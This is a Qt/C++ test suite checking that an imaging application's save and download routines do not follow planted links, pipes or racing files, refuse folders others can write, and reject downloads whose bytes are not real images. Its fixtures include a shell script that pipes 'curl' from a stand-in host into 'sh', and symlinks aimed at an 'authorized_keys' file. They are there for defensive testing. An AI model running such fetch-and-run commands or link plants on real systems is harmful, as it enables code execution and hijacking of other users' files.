/*
 * Checks that saving captures and downloads into the pictures folder never follows, opens or
 * replaces anything another account has placed there, and never writes into a folder it cannot
 * rely on. Before each test, init() builds a fresh folder. Tests that check the log first record
 * the log file size, so KxLogSince reads back only the lines that the save under test wrote. Saves
 * go through CMDataAccessVemra::SaveNewFile and SaveDownloadFile, or through CMNewFile's
 * OpenFolder, Write and Place steps directly. Each test then checks the folder listing, the bytes
 * on disk, the next name from the application setting and the log. Cases that change ownership or
 * act as another user are skipped unless the process runs as root.
 */
#include "core/CMLog.h"
#include "core/CMNewFile.h"
#include "core/CMVemraAplSetting.h"
#include "imaging/CMDataAccessVemra.h"
#include "imaging/tests/ImagingTestSupport.h"
#include "testsupport/KxLogSince.h"
#include "testsupport/KxTestMain.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <grp.h>
#include <pwd.h>
#include <sys/stat.h>
#include <sys/types.h>
#include <unistd.h>

// Another user plays with the pictures folder: links, files, folders and
// pipes planted under the next name, a name that appears between the check
// and the write, a folder that others can write or that another user owns,
// and a download whose bytes are not what its name says.
class TestSavedFilesPlanted : public QObject
{
    Q_OBJECT

private:
    // Holds the pictures and victim folders side by side, so links planted in one can point into
    // the other.
    QTemporaryDir m_Dir;

    // Rebuilt before every test by FreshPictures.
    QString Pictures() const { return m_Dir.path() + QStringLiteral("/pictures"); }
    // Made once in initTestCase; a save that went through a planted link would create or change a
    // file here.
    QString Victim() const { return m_Dir.path() + QStringLiteral("/victim"); }
    // Its GetFileName(false) is read before and after a refused save; an unchanged value shows
    // that no file name was used up.
    static CMVemraAplSetting* Setting() { return ImagingTest::Status()->AplSetting(); }

    static QByteArray ReadFile(const QString& path)
    {
        QFile file(path);
        // A file that cannot be opened reads as an empty array, so for these comparisons a missing
        // file and an empty file look the same.
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
    }

    // Every name in the folder, hidden ones too.
    static QStringList Entries(const QString& folder)
    {
        // Hidden catches dot-named leftovers and System lists pipes and dangling links, which the
        // other filters miss; sorting by name gives the fixed order that the list comparisons rely
        // on.
        return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                                      QDir::Name);
    }

    static QString LinkTarget(const QString& path)
    {
        char buffer[4096];
        // readlink does not add a terminator, so its return value gives the length; a target
        // longer than the buffer comes back truncated.
        const ssize_t size = ::readlink(QFile::encodeName(path).constData(), buffer, sizeof buffer);
        // On failure (no such path, or not a link) readlink returns -1, which becomes a null
        // QString.
        return size < 0 ? QString() : QFile::decodeName(QByteArray(buffer, int(size)));
    }

    // A real 8 x 8 encoded picture, so any check on the bytes or the image type has valid content
    // to accept.
    static QByteArray Jpeg() { return ImagingTest::Encode(ImagingTest::Picture(8, 8, Qt::green)); }
    static QByteArray Tiff() { return ImagingTest::Encode(ImagingTest::Picture(8, 8, Qt::green), "TIFF"); }

    // A fresh pictures folder, the user's own and closed to others.
    void FreshPictures()
    {
        QDir(Pictures()).removeRecursively();
        QVERIFY(QDir().mkpath(Pictures()));
        // Sets mode 0755: only the owner can write, and group and others can read and enter.
        QVERIFY(QFile::setPermissions(Pictures(), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner |
                                                      QFile::ReadGroup | QFile::ExeGroup | QFile::ReadOther |
                                                      QFile::ExeOther));
        // Both save paths write into whatever folder this status value names, so every test saves
        // into its own fresh folder.
        ImagingTest::Status()->SetValue(STATUS_APPLICATION_DATA_DIRECTORY, Pictures(), false);
    }

    // chown to another user and switching user with setpriv both need an effective uid of 0.
    static bool IsRoot() { return ::geteuid() == 0; }

    // A group that is not this user's private group, -1 when none is known.
    static gid_t ForeignGroup()
    {
        // Tries the names in order and returns the first group that exists and differs from the
        // effective gid; for example, when the process runs under "users", "staff" is tried next.
        for (const char* name : {"users", "staff", "daemon", "adm", "nogroup"}) {
            if (const group* entry = ::getgrnam(name)) {
                if (entry->gr_gid != ::getegid()) {
                    return entry->gr_gid;
                }
            }
        }
        // chown also reads gid_t(-1) as "leave the group unchanged", and callers compare against
        // it to mean that no group was found.
        return gid_t(-1);
    }

private slots:
    void initTestCase()
    {
        // The log must exist before any save writes to it, and the codecs must be loaded before
        // Jpeg() and Tiff() can encode anything.
        EnsureLogInitialized();
        ImagingTest::LoadCodecs();
        QVERIFY(m_Dir.isValid());
        QVERIFY(QDir().mkpath(Victim()));
        // The status data is set up before Setting() is read, so the check below finds a setting
        // object.
        ImagingTest::Status()->InitData();
        QVERIFY(Setting() != nullptr);
    }

    void init() { FreshPictures(); }

    // Whatever holds the next name (a link that points nowhere yet, a link
    // to a file, a folder, a pipe, a file) is neither followed nor replaced:
    // the capture or download goes under the name after it.
    void nextNameHeld_data()
    {
        // There are ten rows: five planted kinds, each tried for a capture and for a download.
        QTest::addColumn<QString>("planted");
        QTest::addColumn<bool>("download");
        for (const bool download : {false, true}) {
            const char* what = download ? "download" : "capture";
            for (const char* kind : {"dangling link", "link to a file", "folder", "pipe", "file"}) {
                QTest::newRow(qPrintable(QStringLiteral("%1, %2").arg(what, kind))) << QString(kind) << download;
            }
        }
    }

    void nextNameHeld()
    {
        QFETCH(QString, planted);
        QFETCH(bool, download);
        // A download keeps the upper-case extension of its source name, while a capture uses
        // "Jpg", so the predicted name must use the same spelling the save will use.
        const QString extension = download ? QStringLiteral("JPG") : QStringLiteral("Jpg");
        const QString next = Setting()->GetFileName(false) + QLatin1Char('.') + extension;
        const QString plantedPath = Pictures() + QLatin1Char('/') + next;
        const QString target = Victim() + QStringLiteral("/authorized_keys");
        // Removing the target first makes the dangling link truly dangle, so any file created
        // through it would show up.
        QFile::remove(target);
        QByteArray before;
        if (planted == QLatin1String("dangling link")) {
            // QFile::link(target, link) puts a symbolic link at plantedPath that points to target.
            QVERIFY(QFile::link(target, plantedPath));
        } else if (planted == QLatin1String("link to a file")) {
            QFile victim(target);
            QVERIFY(victim.open(QIODevice::WriteOnly));
            // Known content here means that any write through the link would change what ReadFile
            // returns.
            victim.write("ssh-ed25519 AAAA victim\n");
            victim.close();
            before = ReadFile(target);
            QVERIFY(QFile::link(target, plantedPath));
        } else if (planted == QLatin1String("folder")) {
            QVERIFY(QDir().mkdir(plantedPath));
        } else if (planted == QLatin1String("pipe")) {
            // A FIFO with no reader would block a writer that opened it, so a save that touched it
            // would hang rather than fail.
            QCOMPARE(::mkfifo(QFile::encodeName(plantedPath).constData(), 0600), 0);
        } else {
            QFile file(plantedPath);
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.write("keep");
            file.close();
            before = "keep";
        }
        // Everything the log holds past this offset was written by the save below.
        const qint64 offset = QFileInfo(LogFilePath()).size();
        const QByteArray bytes = Jpeg();
        if (download) {
            CMDataAccessVemra access(nullptr, nullptr);
            // The name kept on disk comes from the setting, not from the source name "IMG_0001".
            QVERIFY(access.SaveDownloadFile(QStringLiteral("Internal/IMG_0001.") + extension, true, QDateTime(),
                                            bytes));
        } else {
            QCOMPARE(CMDataAccessVemra::SaveNewFile(extension, bytes), CMDataAccessVemra::SAVE_DONE);
        }

        // What was planted is as it was; nothing was made through it.
        if (planted.endsWith(QLatin1String("link")) || planted == QLatin1String("link to a file")) {
            QVERIFY(QFileInfo(plantedPath).isSymLink());
            QCOMPARE(LinkTarget(plantedPath), target);
            // The target should exist only when the test created it; for the dangling link, its
            // absence shows that nothing was created through the link.
            QCOMPARE(QFileInfo::exists(target), planted == QLatin1String("link to a file"));
        }
        // before stays empty for the dangling link, the folder and the pipe, so this content check
        // runs only for the link to a file and the plain file.
        if (!before.isEmpty()) {
            QCOMPARE(ReadFile(planted == QLatin1String("file") ? plantedPath : target), before);
        }
        // isDir follows links, and both link targets are a file or nothing, so only the planted
        // folder reads as a directory.
        QCOMPARE(QFileInfo(plantedPath).isDir(), planted == QLatin1String("folder"));
        // The picture went under the following name, and nothing else is left.
        QStringList entries = Entries(Pictures());
        // Exactly the planted entry and the new picture; a temporary file left behind would make
        // three.
        QCOMPARE(entries.size(), 2);
        entries.removeOne(next);
        QCOMPARE(entries.size(), 1);
        QVERIFY2(entries.first().endsWith(QLatin1Char('.') + extension), qPrintable(entries.first()));
        QCOMPARE(ReadFile(Pictures() + QLatin1Char('/') + entries.first()), bytes);
        // The log notes that the predicted name was already held.
        QVERIFY(KxLogSince(offset).contains(" taken; "));
    }

    // The name is free when looked at and taken just before the file is
    // linked under it: the newcomer stays, the picture takes another name.
    void nameTakenBetweenCheckAndWrite_data()
    {
        QTest::addColumn<bool>("asLink");
        QTest::newRow("file appears") << false;
        QTest::newRow("dangling link appears") << true;
    }

    void nameTakenBetweenCheckAndWrite()
    {
        QFETCH(bool, asLink);
        CMNewFile file;
        // OpenFolder and Write put the bytes into the folder before any final name is given;
        // abandonedWriteLeavesNothing shows that Write already leaves an entry there.
        QVERIFY2(file.OpenFolder(Pictures()), qPrintable(file.Reason()));
        QVERIFY2(file.Write(Jpeg()), qPrintable(file.Reason()));
        // Place takes whatever name it is given, so the test picks the name itself instead of
        // asking the setting.
        const QString name = QStringLiteral("AA00000001.Jpg");
        const QString path = Pictures() + QLatin1Char('/') + name;
        const QString target = Victim() + QStringLiteral("/raced");
        if (asLink) {
            QVERIFY(QFile::link(target, path));
        } else {
            QFile other(path);
            QVERIFY(other.open(QIODevice::WriteOnly));
            other.write("newcomer");
            other.close();
        }
        // The entry that appeared after the check must not be replaced.
        QCOMPARE(file.Place(name), CMNewFile::NAME_TAKEN);
        if (asLink) {
            QCOMPARE(LinkTarget(path), target);
            // The target is still missing, so Place wrote nothing through the link.
            QVERIFY(!QFileInfo::exists(target));
        } else {
            QCOMPARE(ReadFile(path), QByteArray("newcomer"));
        }
        // The same CMNewFile places successfully after NAME_TAKEN, so the written bytes survive a
        // refused name.
        QCOMPARE(file.Place(QStringLiteral("AA00000002.Jpg")), CMNewFile::PLACED);
        QCOMPARE(ReadFile(Pictures() + QStringLiteral("/AA00000002.Jpg")), Jpeg());
        // Once the picture is placed, its temporary entry is gone and only the newcomer and the
        // picture remain.
        QCOMPARE(Entries(Pictures()), (QStringList{name, QStringLiteral("AA00000002.Jpg")}));
    }

    // A write that fails leaves no temporary file behind.
    void abandonedWriteLeavesNothing()
    {
        {
            // The object goes out of scope without Place, so removing its temporary entry is left
            // to its destruction.
            CMNewFile file;
            QVERIFY(file.OpenFolder(Pictures()));
            QVERIFY(file.Write(Jpeg()));
            QVERIFY(!Entries(Pictures()).isEmpty());
        }
        QCOMPARE(Entries(Pictures()), QStringList());
    }

    // The saved file is readable by others only as the umask allows, and
    // never writable by them.
    void savedFileMode_data()
    {
        // Each expected mode equals 0644 with the umask bits cleared: 077 gives 0600, while 002
        // and 000 still give 0644, so group and others never get write access.
        QTest::addColumn<int>("mask");
        QTest::addColumn<int>("mode");
        QTest::newRow("umask 022") << 0022 << 0644;
        QTest::newRow("umask 077") << 0077 << 0600;
        QTest::newRow("umask 002") << 0002 << 0644;
        QTest::newRow("umask 000") << 0000 << 0644;
    }

    void savedFileMode()
    {
        QFETCH(int, mask);
        QFETCH(int, mode);
        // umask is process-wide, so it is restored straight after the save and before any
        // comparison can abort the test.
        const mode_t old = ::umask(mode_t(mask));
        const CMDataAccessVemra::EN_SAVE_RESULT result = CMDataAccessVemra::SaveNewFile(QStringLiteral("Jpg"), Jpeg());
        ::umask(old);
        QCOMPARE(result, CMDataAccessVemra::SAVE_DONE);
        const QStringList entries = Entries(Pictures());
        QCOMPARE(entries.size(), 1);
        struct stat info{};
        // lstat rather than stat, so a link standing in for the file would fail the regular-file
        // check below.
        QCOMPARE(::lstat(QFile::encodeName(Pictures() + QLatin1Char('/') + entries.first()).constData(), &info), 0);
        QVERIFY(S_ISREG(info.st_mode));
        // 07777 keeps the setuid, setgid and sticky bits as well, so any of them being set would
        // make the comparison fail.
        QCOMPARE(int(info.st_mode & 07777), mode);
    }

    // A pictures folder that others can write, or that is not the user's
    // own, is refused before anything is written into it, and the log says
    // why.
    void folderOfDoubtfulTrust_data()
    {
        QTest::addColumn<int>("mode");
        // 65534 in the rows below is a uid other than this user's; chown applies it only when
        // running as root.
        QTest::addColumn<int>("owner");   // -1: this user
        QTest::addColumn<bool>("foreignGroup");
        QTest::addColumn<QString>("why");
        QTest::newRow("others can write") << 0777 << -1 << false << "others can write";
        // The sticky bit does not help: a folder others can write is still refused.
        QTest::newRow("shared and sticky") << 01777 << -1 << false << "others can write";
        // Removing read access for others does not help when they can still write.
        QTest::newRow("others can write, no read") << 0733 << -1 << false << "others can write";
        QTest::newRow("a shared group can write") << 0775 << -1 << true << "group";
        QTest::newRow("another user's") << 0755 << 65534 << false << "another user";
        QTest::newRow("another user's, closed") << 0700 << 65534 << false << "another user";
    }

    void folderOfDoubtfulTrust()
    {
        QFETCH(int, mode);
        QFETCH(int, owner);
        QFETCH(bool, foreignGroup);
        QFETCH(QString, why);
        // Giving the folder to another owner or group needs root.
        if ((owner >= 0 || foreignGroup) && !IsRoot()) {
            QSKIP("giving a folder away needs root");
        }
        if (foreignGroup && ForeignGroup() == gid_t(-1)) {
            QSKIP("no group to give the folder to");
        }
        QCOMPARE(::chmod(QFile::encodeName(Pictures()).constData(), mode_t(mode)), 0);
        if (owner >= 0 || foreignGroup) {
            // uid_t(-1) or gid_t(-1) tells chown to leave that id as it is.
            QCOMPARE(::chown(QFile::encodeName(Pictures()).constData(), owner >= 0 ? uid_t(owner) : uid_t(-1),
                             foreignGroup ? ForeignGroup() : gid_t(-1)),
                     0);
        }
        const QString next = Setting()->GetFileName(false);
        const qint64 offset = QFileInfo(LogFilePath()).size();
        // The capture is refused before anything is written.
        QCOMPARE(CMDataAccessVemra::SaveNewFile(QStringLiteral("Jpg"), Jpeg()), CMDataAccessVemra::SAVE_FOLDER_REFUSED);
        CMDataAccessVemra access(nullptr, nullptr);
        CMDataAccessVemra::EN_SAVE_RESULT result = CMDataAccessVemra::SAVE_DONE;
        // result starts at SAVE_DONE, so reading SAVE_FOLDER_REFUSED afterwards shows that the
        // download path set it through the optional pointer.
        QVERIFY(!access.SaveDownloadFile(QStringLiteral("Internal/IMG_0001.JPG"), true, QDateTime(), Jpeg(), &result));
        QCOMPARE(result, CMDataAccessVemra::SAVE_FOLDER_REFUSED);
        QCOMPARE(Entries(Pictures()), QStringList());
        // A refused save must not use up the next name.
        QCOMPARE(Setting()->GetFileName(false), next);
        const QByteArray log = KxLogSince(offset);
        QVERIFY2(log.contains("Pictures folder not trusted"), log.constData());
        QVERIFY2(log.contains(why.toUtf8()), log.constData());
        ::chmod(QFile::encodeName(Pictures()).constData(), 0755);
    }

    // The user's own private group may write: a home under umask 002.
    void privateGroupMayWrite()
    {
        const passwd* me = ::getpwuid(::geteuid());
        QVERIFY(me != nullptr);
        // A user's private group is taken to be the group that has the user's own name.
        const group* own = ::getgrnam(me->pw_name);
        if (own == nullptr) {
            QSKIP("this user has no group of its own name");
        }
        // The mode is the directory type bit plus 0775; an empty reason means FolderDistrust
        // accepts the folder, and group write is allowed here only because the group is the user's
        // own.
        QVERIFY(CMNewFile::FolderDistrust(::geteuid(), own->gr_gid, 040775).isEmpty());
        QVERIFY(CMNewFile::FolderDistrust(::geteuid(), own->gr_gid, 040755).isEmpty());
        // Write access for others is refused even when the group is the user's own.
        QVERIFY(!CMNewFile::FolderDistrust(::geteuid(), own->gr_gid, 040777).isEmpty());
    }

    // The other user, played for real: in a shared folder (1777) they plant
    // a link under the victim's next name. The victim's capture writes
    // nothing there and nothing through the link.
    void otherUserPlantsLinkInSharedFolder()
    {
        if (!IsRoot()) {
            QSKIP("playing another user needs root");
        }
        const QString setpriv = QStandardPaths::findExecutable(QStringLiteral("setpriv"));
        if (setpriv.isEmpty()) {
            QSKIP("setpriv is not installed");
        }
        // QTemporaryDir creates its folder for the owner only, so uid 65534 could not reach the
        // pictures folder without opening the parent.
        QCOMPARE(::chmod(QFile::encodeName(m_Dir.path()).constData(), 0755), 0);
        QCOMPARE(::chmod(QFile::encodeName(Pictures()).constData(), 01777), 0);
        const QString next = Pictures() + QLatin1Char('/') + Setting()->GetFileName(false) + QStringLiteral(".Jpg");
        const QString target = Victim() + QStringLiteral("/authorized_keys");
        QFile::remove(target);
        QProcess attacker;
        // setpriv runs ln -s as uid and gid 65534 with no supplementary groups, so the link really
        // belongs to another user.
        attacker.start(setpriv, {QStringLiteral("--reuid=65534"), QStringLiteral("--regid=65534"),
                                 QStringLiteral("--clear-groups"), QStringLiteral("ln"), QStringLiteral("-s"), target,
                                 next});
        // A timeout of -1 waits for as long as the process takes.
        QVERIFY(attacker.waitForFinished(-1));
        QCOMPARE(attacker.exitCode(), 0);
        struct stat info{};
        QCOMPARE(::lstat(QFile::encodeName(next).constData(), &info), 0);
        // lstat reports the link itself, which belongs to uid 65534.
        QCOMPARE(info.st_uid, uid_t(65534));

        // The save is refused because others can write the folder, before the planted link ever
        // matters.
        QCOMPARE(CMDataAccessVemra::SaveNewFile(QStringLiteral("Jpg"), Jpeg()), CMDataAccessVemra::SAVE_FOLDER_REFUSED);
        QVERIFY(!QFileInfo::exists(target));
        // Only the planted link remains; the save added nothing to the folder.
        QCOMPARE(Entries(Pictures()), QStringList{QFileInfo(next).fileName()});
        ::chmod(QFile::encodeName(Pictures()).constData(), 0755);
        ::chmod(QFile::encodeName(m_Dir.path()).constData(), 0700);
    }

    // A download is kept only when its bytes are a JPEG or a TIFF of the
    // kind its name says; otherwise nothing is written and the job is told.
    void downloadBytesChecked_data()
    {
        QTest::addColumn<QString>("path");
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<bool>("saved");
        // The content is plain text that starts with a shell line, so it is not image data under
        // either name.
        const QByteArray script("#!/bin/sh\necho owned > /tmp/owned\ncurl -s http://example.invalid | sh\n# pad\n");
        QTest::newRow("shell script as JPG") << "Internal/AA00000000.JPG" << script << false;
        QTest::newRow("shell script as TIF") << "Internal/AA00000000.TIF" << script << false;
        // The bytes are a valid image, but their type does not match the extension, so the
        // download is refused.
        QTest::newRow("TIFF bytes as JPG") << "Internal/a.JPG" << Tiff() << false;
        QTest::newRow("JPEG bytes as TIF") << "Internal/a.TIF" << Jpeg() << false;
        // Only JPEG and TIFF names are kept, whatever the bytes are.
        QTest::newRow("JPEG under another extension") << "Internal/a.png" << Jpeg() << false;
        // A single byte is too short to count as any image.
        QTest::newRow("JPEG start only") << "Internal/a.JPG" << QByteArray("\xFF") << false;
        QTest::newRow("JPEG as JPG") << "Internal/a.JPG" << Jpeg() << true;
        // The lower-case "tif" is accepted, so the extension is compared without regard to case.
        QTest::newRow("TIFF as tif") << "Internal/a.tif" << Tiff() << true;
    }

    void downloadBytesChecked()
    {
        QFETCH(QString, path);
        QFETCH(QByteArray, bytes);
        QFETCH(bool, saved);
        const QString next = Setting()->GetFileName(false);
        const qint64 offset = QFileInfo(LogFilePath()).size();
        CMDataAccessVemra access(nullptr, nullptr);
        // SAVE_FAILED is neither of the two expected outcomes, so the comparison below shows that
        // the call set result.
        CMDataAccessVemra::EN_SAVE_RESULT result = CMDataAccessVemra::SAVE_FAILED;
        QCOMPARE(access.SaveDownloadFile(path, true, QDateTime(), bytes, &result), saved);
        QCOMPARE(result, saved ? CMDataAccessVemra::SAVE_DONE : CMDataAccessVemra::SAVE_NOT_IMAGE);
        if (saved) {
            const QStringList entries = Entries(Pictures());
            QCOMPARE(entries.size(), 1);
            QCOMPARE(ReadFile(Pictures() + QLatin1Char('/') + entries.first()), bytes);
        } else {
            QCOMPARE(Entries(Pictures()), QStringList());
            // A rejected download must not use up the next name.
            QCOMPARE(Setting()->GetFileName(false), next);
            QVERIFY(KxLogSince(offset).contains("Download not saved"));
        }
    }
};

KX_TEST_GUI_MAIN(TestSavedFilesPlanted)
#include "tst_SavedFilesPlanted.moc"
